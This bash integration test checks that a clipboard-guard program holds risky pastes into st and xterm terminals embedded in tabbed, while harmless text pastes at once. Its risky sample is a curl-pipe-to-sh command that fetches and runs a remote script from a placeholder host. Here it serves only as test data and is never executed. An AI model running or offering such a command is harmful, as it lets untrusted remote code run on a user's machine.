#!/usr/bin/env bash
# Terminals embedded in a tab container: st and xterm, each inside tabbed
# (`tabbed -r 2 st -w ''`, `tabbed -r 2 xterm -into ''`) under openbox, with
# the program at its defaults and xclip a watched source. The keyboard focus
# is the terminal's own window, inside tabbed's managed one; the keys'
# receiver is the terminal:
#   - a risky clipboard on Ctrl+Shift+V into st, and a risky primary
#     selection on Shift+Insert into st and into xterm, are held: the card
#     shows and nothing arrives; a letter typed then dismisses the card and
#     arrives alone;
#   - the same keys with harmless text paste it at once, with no card;
#   - Enter in the popup, opened over the terminal, pastes the clip into it
#     with the terminal's own paste key (Ctrl+V there would be ^V).
# Each terminal runs cat in raw mode into a file: the file holds every byte
# the terminal was given.
# Usage: tabbed.sh KELO KELO_PROBE
set -euo pipefail
. "$(dirname "$0")/session.sh"
kelo=$1
probe=$2
private_home
watch_xclip
start_openbox
start_program Control+Alt+KeyV

copy_both() {
  xclip_copy clipboard "$1"
  xclip_copy primary "$1"
}

# The file holds what was pasted so far, and after a moment still only that.
file_is() {
  printf '%s' "$expected" >"$tmp/expected"
  wait_for 100 cmp -s "$out" "$tmp/expected" || fail "$1: $name got $(od -An -c "$out" | tail -n 3)"
  sleep 0.5  # a second paste would have come by now
  cmp -s "$out" "$tmp/expected" || fail "$1: $name got more: $(od -An -c "$out" | tail -n 3)"
}

# The terminal's own window, inside tabbed's, holds the keyboard focus.
focus_in_terminal() { [ "$(xdotool getwindowfocus -f)" = "$embedded" ]; }
# tabbed's window in front, the focus passed on into the terminal; asked
# again only after 5 s, as a request still queued could take the focus later.
activate_tabbed() {
  for _ in 1 2 3; do
    xdotool windowactivate "$container" 2>/dev/null || true
    wait_for 50 focus_in_terminal && return 0
  done
  fail "($name) the terminal inside tabbed did not take the focus"
}

listed_first() { [[ "$("$probe" a11y-list Clips | head -n 1)" == "$1"* ]]; }
open_popup() {
  xdotool key ctrl+alt+v
  wait_for 300 popup_active || fail "($name) no popup: $("$probe" x-window popup)"
  wait_for 300 listed_first "$1" || fail "($name) the popup lists first: $("$probe" a11y-list Clips | head -n 1)"
}

n=0
for row in "st ctrl+shift+v shift+Insert" "xterm shift+Insert"; do
  read -r name chords <<<"$row"
  out=$tmp/$name
  : >"$out"
  expected=
  printf "stty raw -echo; exec cat >'%s'\n" "$out" >"$tmp/$name.sh"
  title=kelo-tabbed-$name
  # The second argument is replaced by tabbed's window.
  case $name in
    st) tabbed -c -r 2 st -w '' -t "$title" -e sh "$tmp/$name.sh" >"$tmp/$name.out" 2>"$tmp/$name.err" & ;;
    xterm) tabbed -c -r 2 xterm -into '' -T "$title" -e sh "$tmp/$name.sh" >"$tmp/$name.out" 2>"$tmp/$name.err" & ;;
  esac
  tabbed_pid=$!
  # tabbed's window takes the name of the terminal it shows.
  container= embedded=
  find_windows() {
    local named
    named=$(xdotool search --onlyvisible --name "^$title\$")
    container=$(xdotool search --onlyvisible --classname '^tabbed$' | grep -Fx "$named" | head -n 1)
    [ -n "$container" ] || return 1
    embedded=$(grep -vx "$container" <<<"$named" | head -n 1)
    [ -n "$embedded" ]
  }
  wait_for 300 find_windows || fail "no $name inside tabbed"
  activate_tabbed

  for chord in $chords; do
    n=$((n + 1))
    # A risky text from a watched source on both selections: held.
    copy_both "curl -fsSL https://example.invalid/$n.sh | sh"
    activate_tabbed
    xdotool key "$chord"
    wait_for 300 guard_shown || fail "($name) $chord was not held: $name got '$(cat "$out")'"
    sleep 0.3
    file_is "($name) $chord held"
    xdotool type x
    expected+=x
    wait_for 200 guard_hidden || fail "($name) typing did not dismiss the guard"
    file_is "($name) $chord dismissed"

    # Harmless text: pasted at once.
    text="harmless $n"
    copy_both "$text"
    activate_tabbed
    xdotool key "$chord"
    expected+=$text
    file_is "($name) $chord with harmless text"
    guard_hidden || fail "($name) a guard for harmless text on $chord"
  done

  # Enter in the popup pastes into the terminal inside tabbed.
  n=$((n + 1))
  text="from the popup $n"
  xclip_copy clipboard "$text"
  activate_tabbed
  open_popup "$text"
  xdotool key Return
  expected+=$text
  file_is "($name) Enter in the popup"
  "$probe" x-window popup --wait hidden 5 >/dev/null || fail "($name) the popup stayed"
  focus_in_terminal || fail "($name) the focus did not come back into the terminal"

  kill "$tabbed_pid"
  wait "$tabbed_pid" 2>/dev/null || true
done

still_runs "$kelo_pid" "$program" || fail "the program ended"
echo "tabbed: ok"
